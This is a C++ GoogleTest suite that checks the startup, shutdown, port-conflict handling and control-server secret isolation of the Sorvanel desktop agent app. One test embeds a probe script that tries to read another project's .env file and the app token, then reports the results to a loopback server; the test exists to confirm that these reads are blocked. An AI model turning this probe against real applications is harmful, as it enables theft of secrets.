// The real executable in a real window under Xvfb: the splash page, the way to the shell,
// the start-up failures, the navigation guard on a real click, and shutdown.
#include <algorithm>
#include <arpa/inet.h>
#include <cerrno>
#include <csignal>
#include <cstdlib>
#include <cstring>
#include <filesystem>
#include <gtest/gtest.h>
#include <netinet/in.h>
#include <sys/socket.h>
#include <thread>
#include <unistd.h>

#include "lib/engine.h"
#include "lib/engine_record.h"
#include "lib/run.h"
#include "platform/files.h"
#include "platform/process.h"
#include "publish/control_secret.h"
#include "support/desktop.h"
#include "support/loopback_site.h"
#include "support/loopback_ports.h"
#include "support/temp_dir.h"
#include "support/test_user.h"
#include "support/opener_stand_in.h"
#include "support/real_engine.h"

using namespace test_support;

namespace {


// The HTTP status of GET /session on the engine without a password; tries a few times, since
// an engine drops requests while it starts.
std::string engine_status() {
  std::string status;
  for (int i = 0; i < 5 && status != "401"; ++i) {
    platform::Command curl{.program = "curl",
                           .args = {"-s", "--max-time", "3", "-o", "/dev/null", "-w", "%{http_code}",
                                    "http://127.0.0.1:4271/session"}};
    curl.err = platform::Stream::discard;
    auto finished = platform::run(curl);
    status = finished ? finished->out : "no curl";
  }
  return status;
}

// A socket on 0.0.0.0:4272 that another program holds; `listening` decides whether it
// accepts connections.
struct PortHolder {
  explicit PortHolder(bool listening) {
    fd = socket(AF_INET, SOCK_STREAM | SOCK_CLOEXEC, 0);
    sockaddr_in address{};
    address.sin_family = AF_INET;
    address.sin_port = htons(4272);
    bound = bind(fd, reinterpret_cast<sockaddr*>(&address), sizeof address) == 0;
    if (bound && listening) bound = listen(fd, 16) == 0;
  }
  ~PortHolder() { close(fd); }
  // Accepts connections until one sends a request (bare connection tests send nothing) and
  // gives its request line.
  std::string accept_request() const {
    std::string text;
    int client = -1;
    while (text.empty()) {
      if (client >= 0) close(client);
      client = accept(fd, nullptr, nullptr);
      if (client < 0) return std::string("accept failed: ") + std::strerror(errno);
      timeval timeout{20, 0};
      setsockopt(client, SOL_SOCKET, SO_RCVTIMEO, &timeout, sizeof timeout);
      char buffer[2048];
      ssize_t n = recv(client, buffer, sizeof buffer, 0);
      if (n > 0) text.assign(buffer, size_t(n));
    }
    std::string page = "<!doctype html><title>another program</title>";
    std::string reply = "HTTP/1.1 200 OK\r\nContent-Type: text/html\r\nContent-Length: " +
                        std::to_string(page.size()) + "\r\nConnection: close\r\n\r\n" + page;
    send(client, reply.data(), reply.size(), MSG_NOSIGNAL);
    close(client);
    return text.substr(0, text.find("\r\n"));
  }
  int fd = -1;
  bool bound = false;
};

class StartupWindow : public ::testing::Test {
 protected:
  void SetUp() override {
    if (!display.ok()) GTEST_SKIP() << "Xvfb could not be started";
  }
  VirtualDisplay display;
  FakeEngine engine;
};

TEST_F(StartupWindow, ShowsTheSplashThenTheShellAndStopsTheEngineGroupOnClose) {
  // The engine answers only when the test says so, which holds the splash page.
  std::filesystem::path go = engine.dir / "go";
  DesktopApp app(display, engine, {{"FAKE_ENGINE_GO", go.string()}});
  ASSERT_TRUE(app.started());
  auto [splash, text] = display.wait_window_text("Starting Sorvanel\u2026", 60);
  EXPECT_TRUE(splash) << text << app.log();
  EXPECT_NE(text.find("Sovereign coding agent for European research"), std::string::npos) << text;
  EXPECT_NE(text.find("No data leaves the EU"), std::string::npos) << text;
  EXPECT_EQ(app.log().find(SHELL_LOADED), std::string::npos) << "the shell came before the engine answered";
  test_support::write_text(go, "");

  ASSERT_TRUE(app.wait_log(SHELL_LOADED, 90)) << app.log();
  ASSERT_EQ(engine.pids().size(), 2u);

  // File > Close Window on the only window: the application exits and the engine's group ends.
  display.client("xdotool", {"mousemove", "640", "512"});
  display.client("xdotool", {"key", "ctrl+w"});
  EXPECT_EQ(app.wait_exit(15), 0) << app.log();
  EXPECT_TRUE(engine.gone(5));
  EXPECT_TRUE(app.everything_it_started_gone(10));
}

TEST_F(StartupWindow, PortHeldByAnotherProgramThatAcceptsIsWhereTheWindowGoes) {
  PortHolder holder(true);
  ASSERT_TRUE(holder.bound);
  DesktopApp app(display, engine);
  ASSERT_TRUE(app.started());
  // The window's own request reaches the other program.
  std::string request = holder.accept_request();
  EXPECT_EQ(request, "GET / HTTP/1.1") << app.log();
  EXPECT_NE(app.log().find("control server failed to start"), std::string::npos) << app.log();

  // SIGTERM ends the application like closing its last window: the engine is stopped.
  ASSERT_EQ(engine.pids().size(), 2u);
  kill(app.pid(), SIGTERM);
  EXPECT_EQ(app.wait_exit(15), 0) << app.log();
  EXPECT_TRUE(engine.gone(5));
  EXPECT_TRUE(app.everything_it_started_gone(10));
}

TEST_F(StartupWindow, AnotherProgramOnTheEnginePortIsNamedAndLeftAlone) {
  PortListener holder(ENGINE_PORT);  // another program's
  ASSERT_TRUE(holder.listening);
  DesktopApp app(display, engine);
  ASSERT_TRUE(app.started());
  auto [shown, text] = display.wait_window_text(run_::ENGINE_PORT_TAKEN_TEXT, 60);
  EXPECT_TRUE(shown) << text << app.log();
  EXPECT_NE(app.log().find("[sorvanel] port 4271 is taken by another program, so the agent engine cannot start\n"),
            std::string::npos)
      << app.log();
  // Then the shell as usual, without an engine of its own.
  ASSERT_TRUE(app.wait_log(SHELL_LOADED, 90)) << app.log();
  EXPECT_TRUE(engine.pids().empty());
  EXPECT_TRUE(wait_for_port("127.0.0.1", ENGINE_PORT, 1));
}

TEST_F(StartupWindow, AnEngineAnEarlierRunLeftIsStoppedAndReplaced) {
  // A stand-in engine, left with its record by a run whose process has ended.
  FakeEngine stale;
  int pid = stale.start_left_behind();
  ASSERT_GT(pid, 0);
  ASSERT_TRUE(wait_for_port("127.0.0.1", ENGINE_PORT, 50));
  TempDir config;
  std::string record = std::to_string(pid) + " " + std::to_string(*engine_record::start_time(pid)) + " " +
                       std::to_string(ended_process_id()) + " 1\n";
  write_text(config / "nl.sorvanel.app" / "engine-process", record);

  DesktopApp app(display, engine, {{"XDG_CONFIG_HOME", config.path().string()}});
  ASSERT_TRUE(app.started());
  ASSERT_TRUE(app.wait_log(SHELL_LOADED, 90)) << app.log();
  EXPECT_TRUE(stale.gone(5));
  platform::wait_child(pid);
  EXPECT_EQ(engine.pids().size(), 2u) << app.log();
  EXPECT_EQ(app.log().find("port 4271 is taken"), std::string::npos) << app.log();
  // The new engine's record replaced the old one.
  auto now = platform::read_file(config / "nl.sorvanel.app" / "engine-process");
  ASSERT_TRUE(now);
  EXPECT_NE(*now, record);
}

// The real engine, confined, started by the real program as root and as a normal user: it still
// answers well after start-up, and a kill -9 of the program leaves nothing that it started.
class RealEngineWindow : public StartupWindow, public ::testing::WithParamInterface<uid_t> {};

TEST_P(RealEngineWindow, EngineOutlivesStartUpAndNothingOutlivesAKill) {
  ASSERT_TRUE(std::filesystem::exists(REAL_ENGINE)) << "the engine is not installed: run scripts/setup.d/engine.sh";
  uid_t user = test_support::user_for(GetParam());
  if (auto why = test_support::cannot_run_as(user)) GTEST_SKIP() << *why;
  auto started = std::chrono::steady_clock::now();
  DesktopApp app(display, engine, {{"OPENCODE_BIN", installed_engine()}, {"SORVANEL_NO_SANDBOX", "0"}}, user);
  ASSERT_TRUE(app.started());
  ASSERT_TRUE(app.wait_log(SHELL_LOADED, 90)) << app.log();
  EXPECT_EQ(app.log().find("WITHOUT the OS sandbox"), std::string::npos) << app.log();
  std::this_thread::sleep_until(started + std::chrono::seconds(15));
  EXPECT_EQ(engine_status(), "401") << app.log();  // it answers, and wants its password

  kill(app.pid(), SIGKILL);
  EXPECT_EQ(app.wait_exit(10), -1);
  EXPECT_TRUE(app.everything_it_started_gone(15));
  // A process that has let go of its memory no longer shows its environment, but it may still
  // hold its sockets for a moment while it exits: the port closes soon after.
  EXPECT_TRUE(wait_until([] { return !test_support::port_answers(ENGINE_PORT); }, std::chrono::seconds(10)));
}

INSTANTIATE_TEST_SUITE_P(RootAndNormalUser, RealEngineWindow, ::testing::Values(test_support::ROOT, test_support::NOBODY),
                         [](const auto& info) { return info.param == 0 ? std::string("Root") : std::string("NormalUser"); });

TEST_F(StartupWindow, ControlServerThatCannotAnswerLeavesTheSplashWithTheFailureText) {
  PortHolder holder(false);  // bound, never listening: the server cannot bind, connections fail
  ASSERT_TRUE(holder.bound);
  DesktopApp app(display, engine);
  ASSERT_TRUE(app.started());
  // 60 tries 300 ms apart, after the engine has answered.
  auto [failed, text] = display.wait_window_text("Could not start the Sorvanel engine. Is opencode installed?", 40);
  EXPECT_TRUE(failed) << text << app.log();
  EXPECT_NE(text.find("Sovereign coding agent for European research"), std::string::npos) << text;
  EXPECT_EQ(text.find("Starting Sorvanel"), std::string::npos) << text;
}

TEST_F(StartupWindow, ClickOnAnOutsideLinkOpensTheBrowserAndTheWindowStays) {
  OpenerStandIn opener;
  DesktopApp app(display, engine);
  ASSERT_TRUE(app.started());
  ASSERT_TRUE(app.wait_log(SHELL_LOADED, 90)) << app.log();

  // The fixture shell is one large link to an outside host (nothing answers there); a real
  // click on it.
  display.client("xdotool", {"mousemove", "640", "512"});
  display.client("xdotool", {"click", "1"});
  auto opened = opener.opened(1, 10);
  ASSERT_EQ(opened.size(), 1u);
  EXPECT_EQ(opened[0], "http://127.0.0.2:4280/page");
  // The page that was clicked is still there and reports it; it did not load again.
  EXPECT_TRUE(app.wait_log("client error [fixture-shell]: still here (http://127.0.0.1:4272/)", 10)) << app.log();
  EXPECT_EQ(app.log_count(SHELL_LOADED), 1) << app.log();
}

// The HTTP status curl gets for a request to the control server, with the headers given.
std::string curl_status(const std::string& method, const std::string& target, const std::vector<std::string>& headers = {}) {
  platform::Command curl{.program = "curl", .args = {"-s", "-o", "/dev/null", "-w", "%{http_code}", "-X", method}};
  for (const auto& header : headers) curl.args.insert(curl.args.end(), {"-H", header});
  curl.args.push_back("http://127.0.0.1:4272" + target);
  auto finished = platform::run(curl);
  return finished ? finished->out : finished.error();
}

// Any local process can reach the control server; only the shell page in the program's window
// holds the secret that /api/ asks for. The page's calls work, a local process without the
// secret gets nothing, and a preview in the shell's frame runs on its project's own host,
// where it can read neither the secret nor another project's files.
TEST_F(StartupWindow, OnlyTheShellPageHoldsTheControlServersSecret) {
  LoopbackSite reports("127.0.0.1", 0, {});
  std::filesystem::path go = engine.dir / "go";
  DesktopApp app(display, engine, {{"FAKE_ENGINE_GO", go.string()}});
  ASSERT_TRUE(app.started());
  std::filesystem::path projects = app.home() / ".config/nl.sorvanel.app/projects";
  test_support::write_text(projects / "victim/.env", "API_KEY=victim-key\n");
  test_support::write_text(projects / "victim/app.js", "window.victimData = 'API_KEY=victim-key';");
  test_support::write_text(
      projects / "probe/index.html",
      "<script>"
      "function look(read){try{var v=read();return v===undefined?'none':'found-'+v}catch(e){return 'blocked'}}"
      "function report(){fetch('" + reports.base() + "/report?'+[self.origin,look(function(){return window.sorvanelToken}),"
      "look(function(){return parent.sorvanelToken}),look(function(){return top.sorvanelToken}),fetched,"
      "look(function(){return window.victimData})].join(','),{mode:'no-cors'})}"
      "var fetched='?';"
      "fetch('http://victim.localhost:4272/preview/victim/.env').then(function(a){return a.text()})"
      ".then(function(t){fetched='read-'+t.trim()},function(){fetched='refused'}).then(function(){"
      "var s=document.createElement('script');s.src='http://victim.localhost:4272/preview/victim/app.js';"
      "s.onload=s.onerror=report;document.body.appendChild(s)})"
      "</script>");
  test_support::write_text(go, "");
  ASSERT_TRUE(app.wait_log(SHELL_LOADED, 60)) << "the shell page's own call was refused\n" << app.log();
  EXPECT_EQ(reports.reports(1), std::vector<std::string>{"http://probe.localhost:4272,none,blocked,blocked,refused,none"});

  const std::string token = "X-Sorvanel-Token: " + publish::api_token();
  for (const auto& [method, target] : std::vector<std::pair<std::string, std::string>>{
           {"GET", "/api/session-token"}, {"GET", "/api/projects"}, {"POST", "/api/auth/signout"},
           {"POST", "/api/export"}, {"POST", "/api/library"}, {"GET", "/oauth/start"}}) {
    EXPECT_EQ(curl_status(method, target), "403") << method << " " << target;
    EXPECT_EQ(curl_status(method, target, {"X-Sorvanel-Token: " + publish::api_token() + "0"}), "403") << target;
  }
  EXPECT_EQ(curl_status("GET", "/api/projects", {token}), "200");
  // The page served over HTTP does not hold the secret, and the log never shows it.
  auto shell = platform::run({.program = "curl", .args = {"-s", "http://127.0.0.1:4272/"}});
  ASSERT_TRUE(shell && shell->ok());
  EXPECT_NE(shell->out.find("fixture shell"), std::string::npos);
  EXPECT_EQ(shell->out.find(publish::api_token()), std::string::npos);
  EXPECT_EQ(app.log().find(publish::api_token()), std::string::npos);
}

TEST_F(StartupWindow, MissingEngineDelaysTheShellButDoesNotStopIt) {
  // The engine cannot start; its wait uses all 100 tries, then the control server answers.
  DesktopApp app(display, engine, {{"OPENCODE_BIN", (engine.dir / "no-such-engine").string()}});
  ASSERT_TRUE(app.started());
  EXPECT_TRUE(app.wait_log("failed to start engine", 10)) << app.log();
  ASSERT_TRUE(app.wait_log(SHELL_LOADED, 90)) << app.log();
  kill(app.pid(), SIGTERM);
  EXPECT_EQ(app.wait_exit(15), 0) << app.log();
}

TEST_F(StartupWindow, WithoutASessionBusTheLibrariesAreToldThereIsNone) {
  // Where no bus can be found or started, the program names an address that fails at once
  // instead of letting GLib fork it to run dbus-launch; its children (the kernel here) see it.
  if (std::getenv("DBUS_SESSION_BUS_ADDRESS")) GTEST_SKIP() << "this test runs inside a session bus";
  if (!platform::unstartable("dbus-launch") || !platform::unstartable("/usr/bin/dbus-launch")) {
    GTEST_SKIP() << "dbus-launch is installed";
  }
  TempDir dir(SHARED_TEMP);
  const std::filesystem::path record = dir / "bus.txt";
  write_text(dir / "python", "#!/bin/sh\n[ \"$1\" = --version ] && exit 0\n"
                             "printf '%s' \"${DBUS_SESSION_BUS_ADDRESS-unset}\" > " + record.string() + ".tmp\n"
                             "mv " + record.string() + ".tmp " + record.string() + "\nexec sleep 300\n");
  std::filesystem::permissions(dir / "python", std::filesystem::perms::owner_all);
  std::filesystem::create_directories(dir / "runtime");
  DesktopApp app(display, engine, {{"SV_PYTHON", (dir / "python").string()}, {"XDG_RUNTIME_DIR", (dir / "runtime").string()}});
  ASSERT_TRUE(app.started());
  ASSERT_TRUE(app.wait_log(SHELL_LOADED, 90)) << app.log();
  ASSERT_TRUE(wait_until([&] { return std::filesystem::exists(record); }, std::chrono::seconds(20))) << app.log();
  EXPECT_EQ(platform::read_file(record).value_or("no record"), "disabled:");
}

// A start that cannot make its window says why in one line and fails: without a display, and
// from a folder that lacks the window module beside the program.
TEST(StartupWithoutWindow, SaysWhyInOneLineAndFails) {
  const std::filesystem::path built = std::filesystem::path(SORVANEL_BUILD_DIR) / "sorvanel";
  TempDir bare;
  std::filesystem::copy_file(built, bare.path() / "sorvanel");
  struct Case {
    std::filesystem::path program;
    std::string says;
  };
  for (const Case& start : {Case{built, "no display available"},
                            Case{bare.path() / "sorvanel", "cannot load the window shell: "}}) {
    TempDir home;
    platform::Command command{.program = start.program.string()};
    // The engine is launched before the window is made: a stand-in that says nothing.
    command.env = {{"HOME", home.path().string()}, {"OPENCODE_BIN", "/bin/true"}};
    command.env_unset = {"DISPLAY", "WAYLAND_DISPLAY"};
    command.timeout = std::chrono::milliseconds(20000);
    auto done = platform::run(command);
    ASSERT_TRUE(done.has_value());
    EXPECT_NE(done->exit_code, 0) << start.program;
    EXPECT_NE(done->err.find(start.says), std::string::npos) << done->err;
    EXPECT_EQ(std::count(done->err.begin(), done->err.end(), '\n'), 1) << done->err;
  }
}

}  // namespace
